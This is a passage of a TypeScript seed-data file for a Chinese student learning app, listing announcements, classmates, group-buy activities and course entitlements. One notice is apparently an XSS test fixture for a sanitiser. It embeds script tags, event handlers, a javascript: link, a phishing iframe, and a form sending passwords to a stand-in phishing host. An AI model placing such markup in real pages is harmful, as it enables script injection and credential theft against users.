    content: `<p>赵子航老师主讲的《高考数学压轴题冲刺》已经上线，共 5 节课，覆盖导数、圆锥曲线、数列与不等式、概率统计四类大题。</p>
<p>课程可使用学币购买，购买后输入激活码完成开通。</p>`,
  },
  {
    title: HOSTILE_NOTICE_TITLE,
    daysAgo: 4,
    content: `<p>近期有不法分子冒充平台客服，以“课程退费”“账号异常”为由索要验证码。请同学们注意：</p>
<script>window.__probe = 'notice-script'</script>
<ul>
<li>平台客服不会向你索要密码或短信验证码；</li>
<li>课程只在本应用内购买和开通，不要相信站外链接；</li>
<li>发现可疑信息，请在“我的 → 投诉举报”中反馈。</li>
</ul>
<img src="files/catalogue/articles/study-plan.webp" onload="window.__probe = 'notice-onload'" alt="安全学习" width="960" height="540">
<p><a href="javascript:window.__probe = 'notice-link'">点击此处</a>查看更多安全知识。</p>
<iframe src="https://phishing.example.com/login"></iframe>
<form action="https://phishing.example.com/steal"><input name="password" placeholder="请输入密码"></form>
<p style="position:fixed;top:0;left:0;background-image:url(https://tracker.example.com/pixel.png)">保护好自己的账号，安心学习。</p>`,
  },
  {
    title: '学币充值优惠活动说明',
    daysAgo: 6,
    content: `<p>即日起至月底，单笔充值满 68 元可使用优惠券立减 5 元，满 128 元立减 12 元。优惠券可在“我的 → 优惠券”中领取。</p>
<p>iOS 设备通过 App Store 充值，暂不支持使用优惠券。</p>`,
  },
  {
    title: '期末模拟考试开放报名',
    daysAgo: 8,
    content: `<p>期末模拟考试将于下周六上午 9:00 开放，题目由各学科名师命制，考试时长与正式考试一致。</p>
<p>考试结束后可查看成绩、排名和每道题的解析，错题会自动加入错题本。</p>`,
  },
  {
    title: '正式课程人脸核验说明',
    daysAgo: 11,
    content: `<p>为保护同学们的课程权益，正式课程首次播放前需完成一次人脸核验。请在光线充足的环境下正对摄像头拍摄。</p>
<p>核验照片仅用于确认是否为本人学习，不会用于其他用途。试听课程无需核验。</p>`,
  },
  {
    title: '拼团活动规则更新',
    daysAgo: 14,
    content: `<p>拼团活动规则更新如下：参团即扣除学币；开团后 24 小时内未凑满人数，学币将原路退回账户；成团后立即获得课程永久观看权限。</p>`,
  },
  {
    title: '隐私政策更新说明',
    daysAgo: 18,
    content: `<p>我们更新了《隐私政策》，进一步说明了人脸核验照片和设备信息的使用范围与保存期限。你可以在“我的 → 应用设置 → 关于我们”中查看完整内容。</p>`,
  },
  {
    title: '春节期间客服服务时间调整',
    daysAgo: 22,
    content: `<p>春节期间（除夕至初六）在线客服服务时间调整为每天 10:00—18:00，其余时间可通过“投诉举报”留言，我们会在节后第一时间处理。</p>`,
  },
  {
    title: '错题本功能全新升级',
    daysAgo: 27,
    content: `<p>错题本支持按学科筛选，已掌握的题目可以一键标记，还能直接进入错题重练。快去练习页看看吧！</p>`,
  },
  {
    title: '学习笔记分享活动获奖名单',
    daysAgo: 33,
    content: `<p>感谢大家积极参与“我的学习笔记”分享活动！获奖同学的学币奖励已发放到账户，请在“我的”页面查看余额。</p>`,
  },
  {
    title: '课程设备绑定规则说明',
    daysAgo: 40,
    content: `<p>每个正式课程激活码最多可绑定 2 台设备，试听卡绑定 1 台设备。更换设备时，请先在原设备上退出登录。</p>`,
  },
  {
    title: '暑期课程预告',
    daysAgo: 52,
    content: `<p>暑期将推出小升初衔接、初高中衔接两大系列课程，敬请期待。</p>`,
  },
  {
    title: '平台正式上线公告',
    daysAgo: 75,
    content: `<p>Quillary 在线学习平台正式上线！这里有覆盖小学到高中的同步课程、海量练习题和模拟考试，陪伴你的每一步成长。</p>`,
  },
  {
    title: '（草稿）五一活动预告',
    daysAgo: 0,
    draft: true,
    content: '<p>尚未发布。</p>',
  },
]

/**
 * key links a classmate to the sessions in GROUP_ACTIVITIES, where leader and members are typed as
 * plain strings. The compiler accepts a misspelt one, so a key changed here has to be changed
 * there by hand.
 */
export interface ClassmateSeed {
  key: string
  name: string
  phone: string
  color: string
  /** Joined this many days before the seed; 0 counts for the agent's "today". */
  daysAgo: number
}

// Other students, so group sessions have leaders and the agent has students to count.
export const CLASSMATES: ClassmateSeed[] = [
  { key: 'student-chen', name: '陈一鸣', phone: '13900001001', color: '#f59e0b', daysAgo: 30 },
  { key: 'student-wang', name: '王梓涵', phone: '13900001002', color: '#10b981', daysAgo: 12 },
  { key: 'student-liu', name: '刘子墨', phone: '13900001003', color: '#6366f1', daysAgo: 5 },
  { key: 'student-zhao', name: '赵可欣', phone: '13900001004', color: '#ec4899', daysAgo: 0 },
]

/**
 * Not one of CLASSMATES, so no session can name it as leader or member, and it has no key or
 * colour for an avatar.
 */
export const AGENT = { name: '城东学习中心', phone: '13900002000' }

/**
 * An activity can be out of reach in two separate ways: endsInDays below zero means its time has
 * run out, while stopped holds it back whatever its dates. The stopped entry has no endsInDays, so
 * a check of the end date alone would still let it through.
 */
export interface GroupActivitySeed {
  name: string
  /**
   * A key from COURSES, not checked at compile time. Each one used here names a course with
   * 'points' among its access modes, as a group price in points calls for.
   */
  courseKey: string
  /**
   * Counts the leader. With size 3, the session led by student-chen with one member holds 2 and
   * still needs 1.
   */
  groupSize: number
  /**
   * What each member pays, not the total for the group, and below the course's own price: 149
   * against 249 for g8-math-final, 199 against 299 for g9-chemistry-lab.
   */
  groupPrice: number
  /**
   * Free text that can repeat figures from the fields, such as 3 人成团 and 149 学币, so it has to be
   * edited along with groupSize or groupPrice.
   */
  remark: string
  /** Days from the seed to the end; absent: open-ended; negative: already over. */
  endsInDays?: number
  stopped?: boolean
  /** Open sessions: the leader and the other members, by classmate key. */
  sessions: Array<{ leader: string; members: string[]; hoursAgo: number }>
}

/**
 * No session here is full: the leader plus the members stay below groupSize, the largest being 3
 * of 5 for g6-math-bridge. Each hoursAgo is under 24, the time the notice on group rules allows
 * for filling a group, so a session started 30 hours before the seed would already be past it. The
 * s3-english-vocabulary activity is running without a session, which covers the empty list.
 */
export const GROUP_ACTIVITIES: GroupActivitySeed[] = [
  {
    name: '寒假弯道超车特训营',
    courseKey: 'g8-math-final',
    groupSize: 3,
    groupPrice: 149,
    remark: '八年级数学期末冲刺课拼团特惠：3 人成团，每人仅需 149 学币，成团后立即获得课程永久观看权限。',
    sessions: [
      { leader: 'student-chen', members: ['student-wang'], hoursAgo: 3 },
      { leader: 'student-liu', members: [], hoursAgo: 10 },
    ],
  },
  {
    name: '中考化学实验拼团',
    courseKey: 'g9-chemistry-lab',
    groupSize: 2,
    groupPrice: 199,
    remark: '两人成团，和同学一起攻克中考化学必考实验。',
    sessions: [{ leader: 'student-zhao', members: [], hoursAgo: 6 }],
  },
  {
    name: '高考英语词汇突击',
    courseKey: 's3-english-vocabulary',
    groupSize: 2,
    groupPrice: 129,
    remark: '高考 3500 词系统突破，两人成团立享特惠。',
    sessions: [],
  },
  {
    name: '小升初数学衔接团',
    courseKey: 'g6-math-bridge',
    groupSize: 5,
    groupPrice: 99,
    remark: '五人成团，每人仅需 99 学币，为初中数学打好基础。',
    endsInDays: 60,
    sessions: [{ leader: 'student-wang', members: ['student-chen', 'student-zhao'], hoursAgo: 20 }],
  },
  {
    name: '国庆学习季拼团',
    courseKey: 'g7-chinese-writing',
    groupSize: 3,
    groupPrice: 89,
    remark: '已结束的活动。',
    endsInDays: -30,
    sessions: [],
  },
  {
    name: '初二英语语法拼团（未开放）',
    courseKey: 'g8-english-grammar',
    groupSize: 3,
    groupPrice: 109,
    remark: '运营准备中的活动。',
    stopped: true,
    sessions: [],
  },
]

/**
 * No status is stored, only day counts, so a state moves on as time passes: the entry with 28 days
 * left turns into an expired one 28 days after the seed.
 */
export interface EntitlementSeed {
  courseKey: string
  /**
   * How the course was opened, which has to fit the course: 'points' goes with one sold for
   * points, 'trial' with one marked trial. Trial is a source of its own although those courses
   * list 'code' as their access mode.
   */
  source: 'code' | 'points' | 'trial'
  /**
   * Added to expiresInDays this gives the whole term: 20 + 345 = 365 days for a code, 2 + 28 = 30
   * for a trial. The expired entries keep the same terms, 400 - 35 = 365 and 40 - 10 = 30, so
   * changing one number means changing the other as well.
   */
  grantedDaysAgo: number
  /** Days from the seed to the end; absent: never ends; negative: already over. */
  expiresInDays?: number
}

// The demo student holds one course in every state the screens know.
export const DEMO_ENTITLEMENTS: EntitlementSeed[] = [
  { courseKey: 'g8-math-function', source: 'code', grantedDaysAgo: 20, expiresInDays: 345 },
  { courseKey: 'g8-math-congruence', source: 'points', grantedDaysAgo: 9 },
  { courseKey: 'g8-physics-light', source: 'trial', grantedDaysAgo: 2, expiresInDays: 28 },
  { courseKey: 'g8-geography-nature', source: 'code', grantedDaysAgo: 400, expiresInDays: -35 },
  { courseKey: 'g8-biology-health', source: 'trial', grantedDaysAgo: 40, expiresInDays: -10 },
]
